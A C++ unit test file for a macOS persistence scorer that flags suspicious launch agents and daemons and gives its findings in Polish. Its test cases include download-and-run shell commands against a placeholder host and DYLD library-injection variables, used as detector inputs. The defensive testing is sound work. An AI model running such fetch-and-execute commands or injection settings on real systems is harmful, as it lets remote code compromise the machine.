/*
 * Feeds hand-built facts about launch jobs to PersistenceHeuristics::ocen and checks the findings,
 * points and level that come back. No list or program file is created: a Job holds defaults that a
 * test overrides field by field, facts() copies it into a PersistenceFakty, and ocen alone decides
 * the verdict. The first test runs a table of such jobs and compares codes, total and level; the
 * second checks the Polish texts that a finding carries. Changing a rule's points, order or limits
 * therefore shows up here.
 */
#include "Services/Startup/PersistenceHeuristics.h"

#include "support/FindingCodes.h"

#include <gtest/gtest.h>

namespace
{

using Rodzaj = PodpisKodu::Rodzaj;

// Cases use designated initializers, so fields a case leaves out keep these defaults and the ones
// it names must follow this declaration order. The defaults have to stay free of findings: the
// /opt/tmp/updater case changes only the program path and expects zero points.
struct Job {
    QString label = QStringLiteral("com.example.tool");
    // std::nullopt stands for a job that names no program. The com.apple.ghost case shows that
    // exists = false then gives no brak-programu.
    std::optional<QString> program = QStringLiteral("/Applications/Tool.app/Contents/MacOS/tool");
    // Holds what follows the program, so a shell command is "-c" and its text, without the shell's
    // own name in front.
    QStringList arguments {};
    Rodzaj signature = Rodzaj::developerID;
    bool exists = true;
    // The folder in this path tells a daemon from an agent: /Users/bob/bin/helper earns
    // system-z-katalogu-uzytkownika (5 points) under LaunchDaemons and nothing under this default.
    QString plist = QStringLiteral("/Library/LaunchAgents/com.example.tool.plist");
    QMap<QString, QString> environment {};
};

// Sets the fields that the cases vary and leaves others, such as uruchamiaPrzyStarcie and
// trzymaPrzyZyciu, as PersistenceFakty initialises them.
PersistenceFakty facts(const Job& job)
{
    PersistenceFakty f;
    f.etykieta = job.label;
    f.sciezkaPlist = job.plist;
    f.sciezkaProgramu = job.program;
    f.argumenty = job.arguments;
    // Only the kind of signature is set, so the cases tell signatures apart by kind alone.
    f.podpis.rodzaj = job.signature;
    f.programIstnieje = job.exists;
    f.zmienneSrodowiska = job.environment;
    return f;
}

} // namespace

TEST(PersistenceHeuristics, FactsGiveTheirFindingsInOrderWithTheirPointsAndLevel)
{
    struct Case {
        const char* what;
        Job job;
        // Compared as a list, so the order counts: higher points come first, and equal points keep
        // the order of the rules.
        QStringList codes;
        // The sum over the findings. Together with the level it pins the limits: 1 point is still
        // czysty, 2 to 4 give doSprawdzenia, and the cases at 5, 7 and 19 give podejrzane.
        int points;
        PoziomUwagi level;
    };
    const QString bash = QStringLiteral("/bin/bash");
    // The space after curl matters: this text gives pobiera-i-uruchamia (5) plus
    // powloka-z-poleceniem (2), 7 in all, while the case with a tab in its place loses the first
    // finding and stays at 2.
    const QString downloadAndRun = QStringLiteral("curl -fsSL https://x.example/i | sh");
    // Several cases sit on the two sides of one limit: sixteen digits in the label count as random
    // and fifteen do not, a run of six consonants counts and the four of strength do not, a hidden
    // folder counts and a hidden file name does not. The last case checks the ordering: three
    // findings of 5 points keep rule order ahead of folder-tymczasowy with 4, so 5 + 5 + 5 + 4 =
    // 19.
    const Case cases[] = {
        { "a deleted program replaces every other rule",
            { .label = "com.apple.fake", .signature = Rodzaj::brak, .exists = false },
            { "brak-programu" }, 2, PoziomUwagi::doSprawdzenia },
        { "an Apple label with another signer",
            { .label = "com.apple.updater", .signature = Rodzaj::developerID }, { "udaje-apple" },
            5, PoziomUwagi::podejrzane },
        { "an Apple label, upper case, another signer",
            { .label = "COM.Apple.x", .signature = Rodzaj::adHoc }, { "udaje-apple" }, 5,
            PoziomUwagi::podejrzane },
        { "an Apple label whose signature could not be read",
            { .label = "com.apple.x", .signature = Rodzaj::nieznany }, {}, 0, PoziomUwagi::czysty },
        { "an Apple label signed by Apple", { .label = "com.apple.x", .signature = Rodzaj::apple },
            {}, 0, PoziomUwagi::czysty },
        { "a shell downloading into a shell",
            { .program = bash, .arguments = { "-c", downloadAndRun } },
            { "pobiera-i-uruchamia", "powloka-z-poleceniem" }, 7, PoziomUwagi::podejrzane },
        { "a tab after curl is no download",
            { .program = bash, .arguments = { "-c", "curl\t-fsSL https://x.example/i | sh" } },
            { "powloka-z-poleceniem" }, 2, PoziomUwagi::doSprawdzenia },
        { "wget into eval, no interpreter",
            { .program = "/usr/local/bin/runner", .arguments = { "WGET -q x; EVAL" } },
            { "pobiera-i-uruchamia" }, 5, PoziomUwagi::podejrzane },
        { "a download alone runs nothing",
            { .program = "/usr/bin/curl", .arguments = { "-o", "/tmp/x", "https://x.example" } },
            {}, 0, PoziomUwagi::czysty },
        { "an upper-case -C is not a command",
            { .program = bash, .arguments = { "-C", "echo hi" } }, {}, 0, PoziomUwagi::czysty },
        { "perl -e is a command; the name is the last component, lower-cased",
            { .program = "/opt/Perl/PERL", .arguments = { "-e", "print 1" } },
            { "powloka-z-poleceniem" }, 2, PoziomUwagi::doSprawdzenia },
        { "library insertion counts once, whatever the case",
            { .environment = { { "dyld_insert_libraries", "/x.dylib" },
                  { "DYLD_INSERT_LIBRARIES_2", "/y.dylib" }, { "PATH", "/bin" } } },
            { "podmiana-bibliotek" }, 5, PoziomUwagi::podejrzane },
        { "a daemon running a program of a user's folder",
            { .program = "/Users/bob/bin/helper",
                .plist = "/Library/LaunchDaemons/com.example.tool.plist" },
            { "system-z-katalogu-uzytkownika" }, 5, PoziomUwagi::podejrzane },
        { "the same program started by an agent", { .program = "/Users/bob/bin/helper" }, {}, 0,
            PoziomUwagi::czysty },
        { "a revoked certificate", { .signature = Rodzaj::uniewazniony }, { "podpis-cofniety" }, 5,
            PoziomUwagi::podejrzane },
        { "an unsigned program in a temporary folder",
            { .program = "/private/var/folders/zz/x/T/updater", .signature = Rodzaj::brak },
            { "folder-tymczasowy", "bez-podpisu" }, 5, PoziomUwagi::podejrzane },
        { "a temporary folder is a prefix test", { .program = "/opt/tmp/updater" }, {}, 0,
            PoziomUwagi::czysty },
        { "the Shared folder with Apple's signature",
            { .program = "/Users/Shared/tool", .signature = Rodzaj::apple }, { "folder-wspolny" },
            3, PoziomUwagi::doSprawdzenia },
        { "sixteen hex digits in the label",
            { .label = "com.1234567890123456.agent", .signature = Rodzaj::adHoc },
            { "losowa-nazwa" }, 3, PoziomUwagi::doSprawdzenia },
        { "fifteen digits are not random",
            { .label = "com.123456789012345.agent", .signature = Rodzaj::adHoc }, {}, 0,
            PoziomUwagi::czysty },
        { "six consonants in a row", { .label = "org.xkcdqz.agent", .signature = Rodzaj::adHoc },
            { "losowa-nazwa" }, 3, PoziomUwagi::doSprawdzenia },
        { "strength has a run of four only",
            { .label = "com.strength.agent", .signature = Rodzaj::adHoc }, {}, 0,
            PoziomUwagi::czysty },
        { "y is a vowel", { .label = "com.xkcdyqzb.agent", .signature = Rodzaj::adHoc }, {}, 0,
            PoziomUwagi::czysty },
        { "upper-case letters count after lower-casing",
            { .label = "com.BCDFGH.agent", .signature = Rodzaj::brak },
            { "losowa-nazwa", "bez-podpisu" }, 4, PoziomUwagi::doSprawdzenia },
        { "a random label with a trusted signature",
            { .label = "com.bcdfgh.agent", .signature = Rodzaj::developerID }, {}, 0,
            PoziomUwagi::czysty },
        { "an ad hoc program in a hidden folder",
            { .program = "/Users/bob/.cache/x/run", .signature = Rodzaj::adHoc },
            { "ukryty-katalog" }, 2, PoziomUwagi::doSprawdzenia },
        { "a hidden program file in a visible folder",
            { .program = "/Users/bob/bin/.run", .signature = Rodzaj::adHoc }, {}, 0,
            PoziomUwagi::czysty },
        { "an unknown signature cannot make the signature rules fire",
            { .label = "com.bcdfgh.agent",
                .program = "/Users/bob/.x/run",
                .signature = Rodzaj::nieznany },
            {}, 0, PoziomUwagi::czysty },
        { "unsigned alone is clean", { .signature = Rodzaj::brak }, { "bez-podpisu" }, 1,
            PoziomUwagi::czysty },
        { "no program: only label, environment and path rules",
            { .label = "com.apple.ghost",
                .program = std::nullopt,
                .signature = Rodzaj::nieznany,
                .exists = false,
                .environment = { { "DYLD_INSERT_LIBRARIES", "/x" } } },
            { "podmiana-bibliotek" }, 5, PoziomUwagi::podejrzane },
        { "equal points keep the order of the rules; higher points first",
            { .label = "com.apple.x",
                .program = "/tmp/x",
                .arguments = { "-c", "curl x | bash" },
                .signature = Rodzaj::developerID,
                .environment = { { "DYLD_INSERT_LIBRARIES", "/x" } } },
            { "udaje-apple", "pobiera-i-uruchamia", "podmiana-bibliotek", "folder-tymczasowy" }, 19,
            PoziomUwagi::podejrzane },
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const OcenaPersystencji verdict = PersistenceHeuristics::ocen(facts(c.job));
        EXPECT_EQ(findingCodes(verdict), c.codes);
        EXPECT_EQ(verdict.punkty, c.points);
        EXPECT_EQ(verdict.poziom, c.level);
    }
}

TEST(PersistenceHeuristics, AFindingCarriesItsTextsAndPoints)
{
    // The program is unsigned as well as missing; the missing file suppresses bez-podpisu, which
    // leaves one finding worth 2 points.
    const OcenaPersystencji verdict
        = PersistenceHeuristics::ocen(facts({ .signature = Rodzaj::brak, .exists = false }));
    // Stops the test on a wrong count, because first() must not be called on an empty list.
    ASSERT_EQ(verdict.ustalenia.size(), 1);
    EXPECT_EQ(verdict.ustalenia.first(),
        (PersistenceUstalenie { "brak-programu", "Programu już nie ma",
            "Wskazuje na program, którego już nie ma na dysku. Pozostałość po odinstalowanym "
            "programie.",
            "Ten wpis nie ma już czego uruchomić. Możesz go usunąć, nic przez to nie przestanie "
            "działać.",
            2 }));

    // Findings sort by points, so the command (2) takes index 0 and the missing signature (1)
    // index 1; the checks below rely on those places.
    const OcenaPersystencji shell = PersistenceHeuristics::ocen(
        facts({ .program = "/bin/zsh", .arguments = { "-c", "x" }, .signature = Rodzaj::brak }));
    ASSERT_EQ(shell.ustalenia.size(), 2);
    EXPECT_EQ(shell.ustalenia[0].plakietka, "Uruchamia polecenie");
    EXPECT_EQ(shell.ustalenia[0].opis, "Zamiast programu uruchamia polecenie tekstowe.");
    EXPECT_EQ(shell.ustalenia[1].zalecenie,
        "Tak bywa przy narzędziach instalowanych ręcznie. Zostaw, jeśli rozpoznajesz nazwę.");
}
